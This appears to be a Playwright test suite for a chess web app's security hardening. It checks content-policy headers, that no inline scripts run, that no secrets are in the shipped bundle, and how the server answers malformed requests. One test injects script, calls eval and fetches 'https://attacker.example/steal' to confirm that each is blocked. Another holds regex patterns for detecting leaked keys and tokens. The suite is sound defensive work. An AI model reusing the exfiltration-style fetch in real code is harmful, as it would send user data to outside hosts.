// The served build's content policy: the app's own flows run under it without a single
// violation, while inline script, evaluated text and requests to other hosts are blocked;
// and no secret or token ships in the bundle.
import { readdirSync, readFileSync } from 'fs';
import { connect } from 'net';
import path from 'path';

import { expect, test } from '@playwright/test';

import {
  answerSquareColorDrill,
  DAILY_DAY,
  engineBestMove,
  expectSoundScreen,
  solveDailyPuzzle,
  watchPage,
} from './support/robust';
import { contentSecurityPolicy } from '../scripts/server/staticServer';
import { SHELL_SCRIPT, SHELL_SCRIPT_SOURCE } from '../scripts/web/shellPage';

const DIST = path.join(__dirname, '..', 'dist');

function filesUnder(dir: string): string[] {
  return readdirSync(dir, { withFileTypes: true }).flatMap((entry) => {
    const full = path.join(dir, entry.name);
    return entry.isDirectory() ? filesUnder(full) : [full];
  });
}

test.beforeEach(async ({ context }) => {
  // Nothing leaves this machine.
  await context.route(
    (url) => !['127.0.0.1', 'localhost'].includes(url.hostname),
    (route) => route.abort(),
  );
});

test('the page, its code and its engine are served under the content policy', async ({ request }) => {
  for (const address of ['/', '/Learn', '/engine/stockfish.js', '/sw.js', '/manifest.webmanifest']) {
    const response = await request.get(address);
    expect(response.status(), address).toBe(200);
    // The test server runs without sign-in settings: its own origin only.
    expect(response.headers()['content-security-policy'], address).toBe(contentSecurityPolicy(null));
  }
});

test('the exported page holds no inline script but the first frame theme switch, and no style attribute or handler', () => {
  const page = readFileSync(path.join(DIST, 'index.html'), 'utf8');
  // The first frame's theme switch, allowed by its hash: nothing else runs from the page.
  const inline = [...page.matchAll(/<script\b(?![^>]*\bsrc=)[^>]*>([^]*?)<\/script>/g)].map((found) => found[1]);
  expect(inline).toEqual([SHELL_SCRIPT]);
  expect(contentSecurityPolicy(null)).toContain(`script-src 'self' 'wasm-unsafe-eval' ${SHELL_SCRIPT_SOURCE};`);
  // Its styles are style sheets in the head (style-src allows them), none on an element.
  expect(page.slice(page.indexOf('<body')).match(/<style\b/g) ?? []).toEqual([]);
  expect(page.match(/\s(on[a-z]+|style)\s*=/gi) ?? []).toEqual([]);
});

test('the main flows raise no content-policy violation', async ({ page }) => {
  test.setTimeout(120_000);
  const watch = await watchPage(page);
  await page.clock.setSystemTime(DAILY_DAY.date);

  await page.goto('/');
  await solveDailyPuzzle(page);
  // The icon font and the pictures load from the app's own files.
  await expect.poll(() => page.evaluate(() => document.fonts.check('16px material-community'))).toBe(true);
  // A picture drawn after the first frame (the promotion card's) may still be on its way.
  const pictures = () =>
    page
      .locator('img')
      .evaluateAll((images) =>
        (images as HTMLImageElement[]).map((image) => [image.currentSrc, image.complete && image.naturalWidth > 0]),
      );
  expect((await pictures()).length).toBeGreaterThan(0);
  await expect.poll(async () => (await pictures()).filter(([, loaded]) => !loaded)).toEqual([]);

  await page.goto('/Learn');
  await answerSquareColorDrill(page);

  await page.goto('/Profile');
  await page.getByRole('radio', { name: 'Dark' }).click();
  await expect(page.getByText('Sign-in is not available', { exact: true }).first()).toBeVisible();

  await page.goto('/BlogScreen');
  await page.getByTestId('article-card-2').click();
  await expect(page.getByText('Related Articles').filter({ visible: true })).toBeVisible();

  // TODO(opening book): once a screen opens the opening book, run it here too: its SQLite
  // worker (a blob: Worker loading wa-sqlite's WebAssembly) and the database in the origin's
  // file system must stay free of violations.

  // The engine: a Worker, its thread Workers and WebAssembly, all under the policy.
  expect(await engineBestMove(page)).toMatch(/^bestmove [a-h][1-8][a-h][1-8]/);

  await expectSoundScreen(page);
  expect(await watch.violations()).toEqual([]);
  expect(watch.uncaught).toEqual([]);
  // The one error line: pressing sign-in in a build without sign-in settings.
  expect(watch.console.filter((line) => !line.startsWith('Google sign-in failed:'))).toEqual([]);
});

test('inline script, evaluated text and requests to other hosts are refused', async ({ page }) => {
  const watch = await watchPage(page);
  await page.goto('/');
  await expect(page.getByText('Welcome back!')).toBeVisible();

  // Run from a task of the page itself: code evaluated by the test driver is exempt.
  const outcome = await page.evaluate(
    () =>
      new Promise<Record<string, string>>((resolve) => {
        setTimeout(async () => {
          const scope = globalThis as { injected?: boolean };
          const script = document.createElement('script');
          script.textContent = 'globalThis.injected = true';
          document.head.append(script);
          const attempt = (run: () => unknown) => {
            try {
              run();
              return 'ran';
            } catch (error) {
              return (error as Error).name;
            }
          };
          const evaluated = attempt(() => (0, eval)('1 + 1'));
          const constructed = attempt(() => new Function('return 1')());
          let fetched = 'fetched';
          try {
            await fetch('https://attacker.example/steal');
          } catch (error) {
            fetched = (error as Error).name;
          }
          resolve({ inline: scope.injected === true ? 'ran' : 'blocked', evaluated, constructed, fetched });
        }, 0);
      }),
  );
  expect(outcome).toEqual({
    inline: 'blocked',
    evaluated: 'EvalError',
    constructed: 'EvalError',
    fetched: 'TypeError',
  });
  expect((await watch.violations()).map((line) => line.split(' ')[0]).sort()).toEqual(
    ['connect-src', 'script-src', 'script-src', 'script-src-elem'].sort(),
  );
});

test('no secret, key or token is in the shipped code', () => {
  const code = filesUnder(DIST).filter((file) => /\.(js|html|json|webmanifest)$/.test(file));
  expect(code.some((file) => file.includes(`${path.sep}_expo${path.sep}`))).toBe(true);
  const SECRETS: [string, RegExp][] = [
    ['a private key', /-----BEGIN [A-Z ]*PRIVATE KEY-----/],
    ['an OAuth client secret', /client_secret["'\s:=]+["'][^"']{6,}|GOCSPX-[\w-]{10,}/],
    ['a Google API key', /AIza[\w-]{35}/],
    ['an access token', /ya29\.[\w-]{20,}/],
    ['a signed token', /eyJ[\w-]{10,}\.eyJ[\w-]{10,}\.[\w-]{10,}/],
    ['a token in an address', /[#?&](id_token|access_token)=[\w-]{10,}/],
  ];
  const found = code.flatMap((file) => {
    const text = readFileSync(file, 'utf8');
    return SECRETS.filter(([, pattern]) => pattern.test(text)).map(
      ([what]) => `${what} in ${path.relative(DIST, file)}`,
    );
  });
  expect(found).toEqual([]);
  // Source maps would publish the code with its comments; the export writes none.
  expect(filesUnder(DIST).filter((file) => file.endsWith('.map'))).toEqual([]);
});

test.describe('answers Node writes for requests it cannot parse', () => {
  /** Raw bytes to the test server; the whole answer once it closes the connection. */
  function rawRequest(port: number, text: string): Promise<string> {
    return new Promise((resolve, reject) => {
      const socket = connect(port, '127.0.0.1');
      let answer = '';
      socket.setEncoding('utf8');
      socket.on('data', (chunk) => (answer += chunk));
      socket.on('end', () => resolve(answer));
      socket.on('error', reject);
      socket.write(text);
    });
  }

  for (const [what, request, status] of [
    ['a malformed request', 'NOT HTTP AT ALL\r\n\r\n', 400],
    ['headers over 16 KB', `GET / HTTP/1.1\r\nHost: 127.0.0.1\r\nX-Big: ${'a'.repeat(17_000)}\r\n\r\n`, 431],
    ['an unknown Expect', 'GET / HTTP/1.1\r\nHost: 127.0.0.1\r\nExpect: 200-ok\r\nConnection: close\r\n\r\n', 417],
  ] as const) {
    test(`${what}: ${status} with the isolation headers and content policy`, async ({ baseURL }) => {
      const answer = await rawRequest(Number(new URL(baseURL!).port), request);
      const [statusLine, ...lines] = answer.split('\r\n\r\n')[0].split('\r\n');
      expect(statusLine).toContain(` ${status} `);
      const headers = Object.fromEntries(
        lines.map((line) => [line.slice(0, line.indexOf(':')).toLowerCase(), line.slice(line.indexOf(':') + 1).trim()]),
      );
      expect(headers).toMatchObject({
        'cross-origin-opener-policy': 'same-origin',
        'cross-origin-embedder-policy': 'require-corp',
        'cross-origin-resource-policy': 'same-origin',
        'x-content-type-options': 'nosniff',
        'content-security-policy': contentSecurityPolicy(null),
      });
    });
  }
});
